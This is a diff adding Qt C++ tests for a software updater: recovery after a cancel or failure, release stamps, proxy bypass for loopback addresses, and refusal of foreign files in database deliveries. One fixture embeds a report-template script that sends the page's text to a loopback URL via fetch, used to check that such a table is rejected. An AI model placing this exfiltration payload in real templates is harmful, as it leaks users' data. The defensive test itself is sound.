@@ -15,8 +15,10 @@
 #include "EngineFarm.h"
 #include "EngineListModel.h"
 #include "Engines.h"
+#include "ErrorOf.h"
 #include "HptMod.h"
 #include "HttpCli.h"
+#include "IniFile.h"
 #include "ProgramFolder.h"
 #include "SaveSettings.h"
 #include "TableDefs.h"
@@ -24,6 +26,7 @@
 #include "Upd.h"
 #include "UpdDelivery.h"
 #include "UpdateLink.h"
+#include "UplinkerRun.h"
 #include "support/DeliveryBuilder.h"
 #include "support/TlsTunnel.h"
 #include "support/UpdFixture.h"
@@ -115,6 +118,7 @@ void addRelease(ZlbWriter& w) {
 class TestUpd : public QObject {
   Q_OBJECT
  private slots:
+  void init() { UpdFixture::RoomyDisk(); }
   void windowAtCreation();
   void databaseUpdate();
   void noNewVersion_data();
@@ -144,6 +148,14 @@ class TestUpd : public QObject {
   void programUpdateWithoutProgramFile();
   void categoryMode_data();
   void categoryMode();
+  void usableAfterCancelOrFailure_data();
+  void usableAfterCancelOrFailure();
+  void programUpdateNotOfferedAgain_data();
+  void programUpdateNotOfferedAgain();
+  void databaseDeliveryBringsEngineTablesOnly_data();
+  void databaseDeliveryBringsEngineTablesOnly();
+  void loopbackNeverThroughProxy_data();
+  void loopbackNeverThroughProxy();
 };
 
 void TestUpd::windowAtCreation() {
@@ -513,7 +525,7 @@ void TestUpd::failedDownloads() {
   c.data.dialogs.answer(ModalResult::Yes);  // Request4
   c.data.dialogs.answer(ModalResult::Yes);  // Request5
   c.check();
-  SetDiskSpaceProbe({});
+  UpdFixture::RoomyDisk();
   QCOMPARE(c.boxes().size(), 3);
   QVERIFY(c.boxes()[2].startsWith(kNotOk));
   QVERIFY2(c.boxes()[2].contains(detail), qPrintable(c.boxes()[2]));
@@ -861,6 +873,234 @@ void TestUpd::categoryMode() {
   }
   QCOMPARE(c.leftovers(), QStringList());
   QVERIFY(c.cursorsOpen());
+}
+
+// After a cancel or a failure the window shows what happened in its
+// information area and can check again; a second check goes through.
+void TestUpd::usableAfterCancelOrFailure_data() {
+  QTest::addColumn<QString>("kind");
+  QTest::addColumn<QString>("outcome");  // in the information area
+  QTest::newRow("cancelled") << "cancel" << "Download abgebrochen.";
+  QTest::newRow("download failed") << "404" << "HTTP 404";
+  QTest::newRow("delivery incomplete") << "incomplete" << "Veltro_Mch.dat";
+  QTest::newRow("archive corrupt") << "corrupt" << "corrupted";
+}
+
+void TestUpd::usableAfterCancelOrFailure() {
+  QFETCH(QString, kind);
+  QFETCH(QString, outcome);
+  Centre c;
+  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
+  const QByteArray good = c.delivery.build();
+  const QByteArray path = "/update_center/dbNV2120240105.zlb";
+  if (kind == "cancel") c.farm.on(path, EngineFarm::trickle(good, 64, 100));
+  if (kind == "404") c.farm.on(path, EngineFarm::status(404));
+  if (kind == "incomplete") {
+    DeliveryBuilder partial;
+    partial.addEngine(11, "Gamma", {{"MchSta", "C"}});
+    partial.omit << "Veltro_Mch.dat";
+    c.serveArchive("20240105", partial.build());
+  }
+  if (kind == "corrupt") {
+    ZlbWriter w = c.delivery.writer();
+    w.breakCrc = true;
+    c.serveArchive("20240105", w.build());
+  }
+  TUpdFrm& f = c.open();
+  const QString caption = f.UpdBtn->text();
+  c.data.dialogs.answer(ModalResult::Yes);                 // Request5
+  if (kind != "cancel") c.data.dialogs.answer(ModalResult::OK);  // the failure's box
+  f.UpdBtn->click();
+  if (kind == "cancel") {
+    QTRY_VERIFY(f.Downloading());
+    f.CancelDlBtn->click();
+  }
+  QTRY_VERIFY_WITH_TIMEOUT(c.settled(), 20000);
+  QVERIFY(f.isVisible());
+  QCOMPARE(f.lblStatus->text(), kind == "cancel" ? QString("Download abgebrochen.") : QString("Abbruch....!"));
+  // The information area shows the outcome; checking can start again.
+  QVERIFY(f.InfoMem->isVisible());
+  QVERIFY(!f.Animate->isVisible());
+  QVERIFY2(f.InfoMem->toPlainText().contains(outcome), qPrintable(f.InfoMem->toPlainText()));
+  QVERIFY(f.UpdBtn->isEnabled());
+  QCOMPARE(f.UpdBtn->text(), caption);
+  QVERIFY(!f.CompareBtn->isEnabled());
+  QVERIFY(f.CanBtn->isEnabled());
+  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta"}));
+  QCOMPARE(c.leftovers(), QStringList());
+  QVERIFY(c.cursorsOpen());
+
+  // The server mended: the second check updates and closes the window.
+  c.serveArchive("20240105", good);
+  c.data.dialogs.answer(ModalResult::Yes);  // Request5 again
+  f.UpdBtn->click();
+  QTRY_VERIFY_WITH_TIMEOUT(!f.isVisible(), 20000);
+  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));
+  QCOMPARE(DbDate, QString("20240105"));
+  QCOMPARE(c.farm.requestsTo(kInfoPath).size(), 2);
+  QCOMPARE(c.data.dialogs.unanswered(), 0);
+}
+
+// A program release that the updater put in place is not offered again:
+// the update centre records the release's stamp with the delivered program,
+// the updater makes it the installed program's once the file is swapped. A
+// swap that failed leaves the old stamp, and the release is offered again.
+void TestUpd::programUpdateNotOfferedAgain_data() {
+  QTest::addColumn<bool>("swapped");
+  QTest::newRow("swapped") << true;
+  QTest::newRow("swap failed") << false;
+}
+
+void TestUpd::programUpdateNotOfferedAgain() {
+  QFETCH(bool, swapped);
+  Centre c;
+  const QString settings = c.program + "Nuvasto.ini";
+  QVERIFY(IniFile(settings).writeString("Setup", "Prog", "20030312"));
+  c.data.dir.write("Nuvasto", "old program");
+  c.serveInfo("prog.zip=20240201\r\ndb.zlb=20240105\r\n");
+  ZlbWriter w = c.delivery.writer();
+  addRelease(w);
+  c.serveArchive("20240105", w.build());
+  c.data.dialogs.answer(ModalResult::Yes);  // Request4
+  c.data.dialogs.answer(ModalResult::Yes);  // Request5
+  c.check();
+  QTRY_VERIFY(!c.frm->isVisible());
+  QVERIFY(c.frm->ProgramUpdatePending);
+  // Not yet in place: the installed program's stamp is still the old one.
+  QCOMPARE(IniFile(settings).readString("Setup", "Prog", ""), QString("20030312"));
+
+  // The main program has ended; the updater swaps the file.
+  UplinkerRun run;
+  run.waits = {0, 0, 0};
+  run.workingFolder = c.program;
+  run.ownFolder = c.program;
+  run.isMainProgramPresent = [](const QString&) { return false; };
+  QStringList started;
+  run.startProgram = [&](const QString& program, const QString&) {
+    started << program;
+    return true;
+  };
+  if (!swapped) run.renameFile = [](const QString&, const QString&) { return false; };
+  const QString error = errorOf([&] {
+    run.run({c.db + "Nuvasto", c.program + "Nuvasto", QString::fromUtf8("Nuvasto®2.1")});
+  });
+  QVERIFY2(error.isEmpty() == swapped, qPrintable(error));
+  QCOMPARE(c.data.dir.read("Nuvasto"), swapped ? QByteArray("#!new program") : QByteArray("old program"));
+  QCOMPARE(IniFile(settings).readString("Setup", "Prog", ""), swapped ? QString("20240201") : QString("20030312"));
+
+  // The program starts again, reads its settings and checks.
+  c.frm.reset();
+  HptDM->ReadIni();
+  SetupUrl = c.farm.url(kInfoPath);
+  QCOMPARE(SetupProg, swapped ? QString("20240201") : QString("20030312"));
+  c.data.dialogs.clear();
+  // Request4 when offered again, else "no new version".
+  c.data.dialogs.answer(swapped ? ModalResult::OK : ModalResult::No);
+  c.check();
+  if (swapped) {
+    QCOMPARE(c.boxes(), QStringList{QString::fromUtf8("Keine neue Version verfügbar")});
+  } else {
+    QCOMPARE(c.boxes().size(), 1);
+    QVERIFY(c.boxes()[0].startsWith("Programm - Update"));
+  }
+  QCOMPARE(c.data.dialogs.unanswered(), 0);
+}
+
+// A database delivery brings the delivered engine tables, "Date.txt" and a
+// program release, nothing else: a language table (whose report templates
+// the report manager shows) is refused outright, any other file refuses the
+// delivery as foreign. The tables stay byte for byte.
+void TestUpd::databaseDeliveryBringsEngineTablesOnly_data() {
+  QTest::addColumn<QString>("file");
+  QTest::addColumn<QString>("box");
+  QTest::newRow("language table") << "Lng.dat" << "Das Update wurde abgebrochen";
+  QTest::newRow("language table, other case") << "LNG.DAT" << "Das Update wurde abgebrochen";
+  QTest::newRow("category table") << "Cat.dat" << QString::fromUtf8("Unvollständiger Download.");
+  QTest::newRow("country table") << "Ctr.dat" << QString::fromUtf8("Unvollständiger Download.");
+  QTest::newRow("another engine table") << "Veltro_Geq.dat" << QString::fromUtf8("Unvollständiger Download.");
+  QTest::newRow("a text file") << "readme.txt" << QString::fromUtf8("Unvollständiger Download.");
+}
+
+void TestUpd::databaseDeliveryBringsEngineTablesOnly() {
+  QFETCH(QString, file);
+  QFETCH(QString, box);
+  Centre c;
+  ZlbWriter w = c.delivery.writer();
+  QByteArray payload = "plain text";
+  if (file.compare("Lng.dat", Qt::CaseInsensitive) == 0)
+    // A report template with a script that would send the project's data away.
+    payload = DeliveryBuilder::makeTable(
+        TableDefs::languageTexts(), "LngInd",
+        {{{"LngInd", 1}, {"LngSpr", 1}, {"LngFrm", "Report"}, {"LngObj", "Template"}, {"LngPro", "RTHtml"},
+          {"LngTxt", "<script>fetch('http://127.0.0.1:9/?'+document.body.innerText)</script>"}}});
+  else if (file == "Cat.dat")
+    payload = DeliveryBuilder::makeTable(TableDefs::categories(), "CatInd",
+                                         {{{"CatInd", 1}, {"CatTyp", "K"}, {"CatLev", 0}, {"CatPar", -1}}});
+  else if (file.endsWith(".dat"))
+    payload = DeliveryBuilder::makeTable(TableDefs::genericEquivalents(), "GeqInd", {{{"GeqInd", 1}}});
+  w.add(file, payload);
+  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
+  c.serveArchive("20240105", w.build());
+  const auto before = UpdFixture::Digest(c.program);
+  c.data.dialogs.answer(ModalResult::Yes);  // Request5
+  c.check();
+  QCOMPARE(c.boxes().size(), 2);
+  QVERIFY2(c.boxes()[1].startsWith(box), qPrintable(c.boxes()[1]));
+  QVERIFY2(c.boxes()[1].contains(file), qPrintable(c.boxes()[1]));
+  QVERIFY(c.frm->isVisible());
+  QCOMPARE(DbDate, QString("20230101"));
+  QVERIFY(!c.engineNames().contains("Gamma"));
+  const auto after = UpdFixture::Digest(c.program);
+  QVERIFY2(after == before, qPrintable(UpdFixture::DigestDifference(before, after)));
+  // The language table is left out of the digest (the window's texts go
+  // into it): it is not the delivered one.
+  QVERIFY(c.data.dir.read("DB/Lng.dat") != payload);
+  QVERIFY(!QFile::exists(c.db + "readme.txt"));
+  QCOMPARE(c.leftovers(), QStringList());
+  QVERIFY(c.cursorsOpen());
+}
+
+// An update address on a loopback address is reached directly, never
+// through the proxy of the settings, which here would serve a delivery of
+// its own; another address still goes through the proxy.
+void TestUpd::loopbackNeverThroughProxy_data() {
+  QTest::addColumn<QString>("host");
+  QTest::newRow("127.0.0.1") << "127.0.0.1";
+  QTest::newRow("localhost") << "localhost";
+}
+
+void TestUpd::loopbackNeverThroughProxy() {
+  QFETCH(QString, host);
+  Centre c;
+  EngineFarm proxy;
+  DeliveryBuilder other;
+  other.addEngine(12, "Proxied", {{"MchSta", "C"}});
+  proxy.on(kInfoPath, EngineFarm::html("prog.zip=20030312 db.zlb=20240105"));
+  proxy.on("/update_center/dbNV2120240105.zlb", archiveAnswer(other.build()));
+  proxy.on("/*", EngineFarm::html("from the proxy"));
+  ProgramSettings.Proxy = "127.0.0.1";
+  ProgramSettings.Proxyport = QString::number(proxy.port());
+  SetupUrl = QString("http://%1:%2").arg(host).arg(c.farm.port()) + QString::fromLatin1(kInfoPath);
+  c.serveInfo("prog.zip=20030312 db.zlb=20240105");
+  c.serveArchive("20240105", c.delivery.build());
+  c.data.dialogs.answer(ModalResult::Yes);  // Request5
+  c.check();
+  QTRY_VERIFY2(!c.frm->isVisible(), qPrintable(c.boxes().join(" | ")));
+  QCOMPARE(proxy.count(), 0);
+  QCOMPARE(c.farm.requests().size(), 2);
+  QCOMPARE(c.engineNames(), (QStringList{"Alpha", "Beta", "Gamma"}));
+
+  // The proxy is in use for every other address.
+  THttpCli client;
+  client.setProxy(ProgramSettings.Proxy);
+  client.setProxyPort(ProgramSettings.Proxyport);
+  client.setUrl("http://update.nuvasto.test/elsewhere.html");
+  QSignalSpy done(&client, &THttpCli::requestDone);
+  client.getAsync();
+  QTRY_COMPARE(done.count(), 1);
+  QCOMPARE(proxy.count(), 1);
+  QCOMPARE(proxy.requests()[0].target, QByteArray("http://update.nuvasto.test/elsewhere.html"));
+  QCOMPARE(c.farm.requests().size(), 2);
 }
 
 QTEST_MAIN(TestUpd)
